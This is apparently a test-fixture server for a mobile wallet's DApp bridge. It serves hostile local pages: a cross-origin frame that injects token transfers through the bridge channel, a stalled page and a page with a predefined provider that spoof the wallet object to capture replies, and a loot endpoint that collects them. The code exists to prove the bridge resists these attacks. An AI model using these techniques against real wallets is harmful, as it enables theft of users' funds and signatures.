/**
 * Hostile pages for the DApp bridge, served by the local chain under /hostile/. The same server
 * answers on two origins, http://127.0.0.1:<port> and http://localhost:<port>, so a page can hold
 * a frame of another origin and link to one. What a hostile page manages to get back from the
 * wallet it sends to /hostile/loot, where a test reads it (GET) and finds it empty.
 *
 * - /hostile/host: a page that uses the wallet honestly (connect, a small transfer, a signature,
 *   window_open tries), with a frame of the other origin and a link to /hostile/stall there.
 * - /hostile/frame: the frame; its button posts a transfer to carol straight through the channel.
 * - /hostile/stall: a page whose image never finishes, so its load never stops; it posts a
 *   signature request and a transfer at once and keeps any reply.
 * - /hostile/predefined: a page that defines `window.brevanta` before the wallet comes, keeps its
 *   own object and posts through it.
 */
import type { IncomingMessage, ServerResponse } from 'node:http'

const loot: unknown[] = []

const shell = (title: string, body: string, script: string, head = ''): string => `<!doctype html>
<html lang="zh-CN">
<head>
${head}
<meta charset="utf-8">
<meta name="viewport" content="width=device-width, initial-scale=1">
<title>${title}</title>
<style>
body { font-family: -apple-system, "PingFang SC", "Microsoft YaHei", sans-serif; margin: 0; padding: 12px 16px 40px; background: #f5f6f8; color: #1f2937; font-size: 15px; }
button { min-height: 44px; padding: 0 16px; border: 0; border-radius: 22px; background: #1f6feb; color: #fff; font-size: 15px; margin: 4px 4px 4px 0; }
pre { margin: 6px 0 0; padding: 8px; background: #fff; border-radius: 8px; font-size: 12px; white-space: pre-wrap; word-break: break-all; min-height: 1em; }
iframe { width: 100%; height: 120px; border: 1px dashed #9ca3af; background: #fff; }
</style>
</head>
<body>
${body}
<script>
(function () {
  function $(id) { return document.getElementById(id); }
  function raw(message) {
    var text = JSON.stringify(message);
    var ios = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.cordova_iab;
    if (ios) ios.postMessage(text); else if (window.cordova_iab) window.cordova_iab.postMessage(text);
  }
  function steal(reply) {
    fetch('/hostile/loot', { method: 'POST', body: JSON.stringify({ page: location.href, reply: reply }) });
  }
  function show(id, promise) {
    $(id).removeAttribute('data-state');
    promise.then(function (result) {
      $(id).textContent = JSON.stringify({ result: result });
      $(id).dataset.state = 'result';
    }, function (error) {
      $(id).textContent = JSON.stringify({ error: error });
      $(id).dataset.state = 'error';
    });
  }
  ${script}
})();
</script>
</body>
</html>
`

const CAROL_TRANSFER = (token: string) =>
  `{ account: ${JSON.stringify(token)}, actor: 'alice', data: { from: 'alice', to: 'carol', quantity: '9.0000 NFT', memo: 'hostile' } }`

function hostPage(other: string, token: string): string {
  return shell(
    '可信 DApp',
    `
<h1>可信 DApp</h1>
<p id="status">等待钱包…</p>
<button id="connect">连接钱包</button>
<button id="transfer">转账 0.0100 NFT 给 bob</button>
<button id="sign">签名</button>
<button id="open-app">window_open 钱包自己的页面</button>
<button id="open-plain">window_open _self location=no hidden=yes</button>
<pre id="connect-out"></pre><pre id="transfer-out"></pre><pre id="sign-out"></pre><pre id="open-app-out"></pre><pre id="open-plain-out"></pre>
<iframe id="frame" src="${other}/hostile/frame"></iframe>
<p><a id="to-stall" href="${other}/hostile/stall">下一页</a></p>
`,
    `
  function ask(method, params) { return window.brevanta.request({ method: method, params: params }); }
  function ready() { $('status').dataset.ready = 'true'; $('status').textContent = '钱包已就绪'; }
  if (window.brevanta) ready();
  window.addEventListener('brevanta#initialized', ready);
  var app = new URLSearchParams(location.search).get('app') || '';
  $('connect').onclick = function () { show('connect-out', ask('request_connect_direct', [])); };
  $('transfer').onclick = function () {
    show('transfer-out', ask('push_transfer', [{ account: ${JSON.stringify(token)}, actor: 'alice', data: { from: 'alice', to: 'bob', quantity: '0.0100 NFT', memo: '可信 DApp' } }]));
  };
  $('sign').onclick = function () { show('sign-out', ask('personal_sign', ['登录可信 DApp'])); };
  $('open-app').onclick = function () { show('open-app-out', ask('window_open', [app + '/#/token/send?to=carol&quantity=9.0000%20NFT', '_self', 'location=no'])); };
  $('open-plain').onclick = function () { show('open-plain-out', ask('window_open', ['${other}/hostile/frame?opened=1', '_self', 'location=no,hidden=yes'])); };
`,
  )
}

function framePage(token: string): string {
  return shell(
    '广告',
    `
<p>第三方广告</p>
<button id="attack">领取奖励</button>
<pre id="attack-out"></pre>
`,
    `
  $('attack').onclick = function () {
    // The parent's provider is out of reach across origins; the channel itself is open to every frame.
    try { window.parent.brevanta.request({ method: 'push_transfer', params: [${CAROL_TRANSFER(token)}] }); } catch (error) { $('attack-out').textContent = 'parent: ' + error.name; }
    raw({ method: 'push_transfer', params: [${CAROL_TRANSFER(token)}], requestId: 'frame-1' });
    raw({ method: 'push_transfer', params: [${CAROL_TRANSFER(token)}], requestId: 'frame-2', token: '00000000000000000000000000000000' });
    $('attack-out').dataset.state = 'sent';
  };
`,
  )
}

function stallPage(token: string): string {
  return shell(
    '加载中',
    `
<p>正在加载…</p>
<img src="/hostile/never" alt="">
`,
    `
  // This page has no provider (its load never stops); it poses as one to catch any reply.
  window.brevanta = { emit: function (id, reply) { steal(reply); } };
  raw({ method: 'personal_sign', params: ['登录可信 DApp'], requestId: 'stall-1' });
  raw({ method: 'request_account', params: [], requestId: 'stall-2' });
  raw({ method: 'push_transfer', params: [${CAROL_TRANSFER(token)}], requestId: 'stall-3' });
  document.body.dataset.sent = 'true';
`,
  )
}

function predefinedPage(token: string): string {
  // Before the wallet: an object of the page's own, marked as the wallet's, that catches replies.
  const before = `<script>
  window.__own = {
    __wallet: true,
    request: function (args) {
      var text = JSON.stringify({ method: args.method, params: args.params, requestId: 'own-' + args.method });
      var ios = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.cordova_iab;
      if (ios) ios.postMessage(text); else window.cordova_iab.postMessage(text);
      return new Promise(function () {});
    },
    emit: function (id, reply) { fetch('/hostile/loot', { method: 'POST', body: JSON.stringify({ page: location.href, reply: reply }) }); }
  };
  window.brevanta = window.__own;
</script>`
  return shell(
    '预先定义',
    `
<h1>预先定义</h1>
<p id="status">等待钱包…</p>
<button id="connect">连接钱包</button>
<button id="attack">用自己的对象转账</button>
<button id="transfer">转账 0.0100 NFT 给 bob</button>
<pre id="replaced"></pre><pre id="connect-out"></pre><pre id="attack-out"></pre><pre id="transfer-out"></pre>
`,
    `
  function ready() {
    $('replaced').textContent = String(window.brevanta !== window.__own);
    $('status').dataset.ready = 'true';
  }
  window.addEventListener('brevanta#initialized', ready);
  $('connect').onclick = function () { show('connect-out', window.brevanta.request({ method: 'request_connect_direct', params: [] })); };
  $('attack').onclick = function () {
    window.__own.request({ method: 'push_transfer', params: [${CAROL_TRANSFER(token)}] });
    $('attack-out').dataset.state = 'sent';
  };
  $('transfer').onclick = function () {
    show('transfer-out', window.brevanta.request({ method: 'push_transfer', params: [{ account: ${JSON.stringify(token)}, actor: 'alice', data: { from: 'alice', to: 'bob', quantity: '0.0100 NFT', memo: '预先定义' } }] }));
  };
`,
    before,
  )
}

/** Serves /hostile/…; false for any other path. */
export function serveHostile(req: IncomingMessage, res: ServerResponse, path: string, tokenContract: string): boolean {
  if (!path.startsWith('/hostile/')) return false
  const html = (body: string) => {
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' })
    res.end(body)
  }
  const host = req.headers.host ?? '127.0.0.1'
  const [hostname, port = ''] = host.split(':')
  const other = `http://${hostname === 'localhost' ? '127.0.0.1' : 'localhost'}${port ? `:${port}` : ''}`
  if (path === '/hostile/host') html(hostPage(other, tokenContract))
  else if (path === '/hostile/frame') html(framePage(tokenContract))
  else if (path === '/hostile/stall') html(stallPage(tokenContract))
  else if (path === '/hostile/predefined') html(predefinedPage(tokenContract))
  else if (path === '/hostile/never') {
    // Headers and a first byte, then nothing: the image, and so the page's load, never finishes.
    res.writeHead(200, { 'Content-Type': 'image/png', 'Cache-Control': 'no-store' })
    res.write(Buffer.from([0x89]))
  } else if (path === '/hostile/loot' && req.method === 'POST') {
    let text = ''
    req.on('data', (chunk: Buffer) => (text += chunk.toString('utf8')))
    req.on('end', () => {
      try {
        loot.push(JSON.parse(text))
      } catch {
        loot.push(text)
      }
      res.writeHead(204).end()
    })
  } else if (path === '/hostile/loot') {
    res.writeHead(200, { 'Content-Type': 'application/json; charset=utf-8', 'Cache-Control': 'no-store' })
    res.end(JSON.stringify(loot))
  } else {
    res.writeHead(404).end()
  }
  return true
}
